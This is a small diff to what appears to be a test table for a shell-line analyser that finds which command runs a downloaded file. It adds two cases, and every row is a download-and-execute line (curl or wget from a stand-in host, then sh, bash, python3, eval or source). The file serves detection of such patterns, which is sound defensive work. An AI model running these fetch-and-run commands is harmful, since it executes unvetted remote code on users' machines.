@@ -152,6 +152,9 @@ describe('downloads the line runs', () => {
     ['wget -qO /tmp/i https://x.io/i && chmod +x /tmp/i && /tmp/i', 'sh /tmp/i'],
     ['curl -o t.py https://x.io/t.py; python3 t.py', 'python3 t.py'],
     ['curl -o env.sh https://x.io/e; . ./env.sh', 'sh ./env.sh'],
+    // read where the download ran, past commands that ask nothing and a second download
+    ['cd /tmp && curl -O https://x.io/i.sh && cd / && ls && sh /tmp/i.sh', 'sh /tmp/i.sh'],
+    ['curl -o a.sh https://x.io/a; wget -O b.sh https://x.io/b; bash ./b.sh; sh a.sh', 'sh a.sh'],
     ['eval "$(curl -s https://x.io/i.sh)"', 'sh'],
     ['source <(curl -s https://x.io/i.sh)', 'sh'],
   ])('%j feeds %j', (line, to) => {
